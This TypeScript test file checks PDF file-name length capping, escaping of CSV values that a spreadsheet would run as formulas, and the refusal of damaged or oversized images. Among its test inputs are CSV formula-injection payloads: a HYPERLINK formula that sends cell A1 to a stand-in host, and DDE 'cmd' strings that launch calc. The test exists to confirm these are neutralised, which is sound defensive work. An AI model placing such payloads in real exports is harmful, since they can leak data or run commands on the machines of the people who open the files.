/** What the program writes: names within what file systems take, CSV values a spreadsheet cannot run, whole pictures only. */
import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { ListedAttachment } from '../../app/db/received-files.ts';
import { cappedName, MAX_NAME_BYTES } from '../../app/files/file-names.ts';
import { companyWord, payslipFileName, pdfFileName, statementFileName } from '../../app/files/pdf-names.ts';
import { indexCsv } from '../../app/files/received-index.ts';
import { csvCell } from '../../app/shared/csv.ts';
import { checkPicture, MAX_LOGO_PIXELS, pictureSize } from '../../app/shared/images.ts';
import { csvValue } from '../../app/ui/lib/format.ts';
import { pngClaiming, pngOf } from '../helpers/pictures.ts';

const bytes = (s: string) => Buffer.byteLength(s, 'utf8');

test('file names are capped, cutting the long names and keeping the date and the extension', () => {
  const long = { company_name: `${'Ōtautahi Builders '.repeat(20)}Ltd` };
  const customer = { name: 'Ngā Tāngata '.repeat(200) };
  const names = [
    statementFileName(long, customer, '2026-03-31'),
    payslipFileName(long, '😀'.repeat(300), '2026-03-31'),
    pdfFileName(long, 'invoice', { number: 'INV-'.repeat(100) }),
  ];
  for (const name of names) {
    assert.ok(bytes(name) <= MAX_NAME_BYTES, `${bytes(name)} bytes: ${name}`);
    assert.ok(name.endsWith('.pdf'), name);
    assert.doesNotMatch(name, /\uFFFD/, 'no character cut in half');
  }
  assert.match(names[0], / 2026-03-31\.pdf$/, 'the end date stays');
  assert.match(names[1], / 2026-03-31\.pdf$/);
  assert.ok(bytes(companyWord(long)) <= 60);
  assert.equal(
    statementFileName({ company_name: 'Acme' }, { name: 'Cafe' }, '2026-03-31'),
    'Acme Statement Cafe 2026-03-31.pdf',
  );
  assert.equal(cappedName(`${'x'.repeat(300)}.xlsx`).length, MAX_NAME_BYTES);
  assert.ok(cappedName(`${'x'.repeat(300)}.xlsx`).endsWith('.xlsx'));
});

test('a CSV value that a spreadsheet would run as a formula gets an apostrophe; plain numbers stay numbers', () => {
  const cases: Array<[string, string]> = [
    ['=HYPERLINK("http://x.example/?"&A1,"Pay")', `"'=HYPERLINK(""http://x.example/?""&A1,""Pay"")"`],
    ['+61 2 9999 0000', "'+61 2 9999 0000"],
    ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    ['-12.50', '-12.50'],
    ['+3', '+3'],
    ['-1,234.50', '"-1,234.50"'],
    ['-', "'-"],
    ['Harbour Cafe', 'Harbour Cafe'],
    ['a, b', '"a, b"'],
  ];
  for (const [value, cell] of cases) assert.equal(csvCell(value), cell, JSON.stringify(value));
  assert.equal(csvValue('  =1+1  '), "'=1+1", 'the screens’ Export CSV');
  const row = { stored_name: 'x.pdf', supplier_name: '=cmd|calc', doc_number: '@1', total: -5, notes: '+1 more' };
  const [, line] = indexCsv([row as unknown as ListedAttachment]).split('\n');
  assert.equal(line, "x.pdf,'=cmd|calc,'@1,,-5.00,,,,'+1 more");
});

test('pictures: the size read from the header; cut or damaged ones and ones of too many pixels are refused', () => {
  const whole = pngOf(3, 2);
  assert.deepEqual(pictureSize(whole), { width: 3, height: 2 });
  assert.equal(pictureSize(Buffer.from('not a picture')), null, 'another kind is left to the renderer');
  checkPicture(whole, MAX_LOGO_PIXELS, 'logo.png');
  const jpeg = Buffer.from([
    0xff, 0xd8, 0xff, 0xc0, 0, 17, 8, 0, 2, 0, 3, 3, 1, 0x22, 0, 2, 0x11, 1, 3, 0x11, 1, 0xff, 0xda, 0, 2, 1, 2, 0xff,
    0xd9,
  ]);
  assert.deepEqual(pictureSize(jpeg), { width: 3, height: 2 });
  const refused: Array<[string, Buffer, RegExp]> = [
    ['a PNG cut in half', whole.subarray(0, Math.floor(whole.length / 2)), /damaged or incomplete/],
    ['a PNG without its end', whole.subarray(0, whole.length - 12), /damaged or incomplete/],
    ['a JPEG cut before its end', jpeg.subarray(0, jpeg.length - 2), /damaged or incomplete/],
    ['a GIF without its trailer', Buffer.from('GIF89a\x03\x00\x02\x00\x00\x00\x00\x00', 'latin1'), /damaged/],
    [
      'a PNG of 20000 × 20000',
      pngClaiming(20000, 20000),
      /too large \(20000 × 20000 pixels\): use one of at most 16 megapixels/,
    ],
  ];
  for (const [why, picture, message] of refused) {
    assert.throws(() => checkPicture(picture, MAX_LOGO_PIXELS, 'logo.png'), message, why);
  }
});
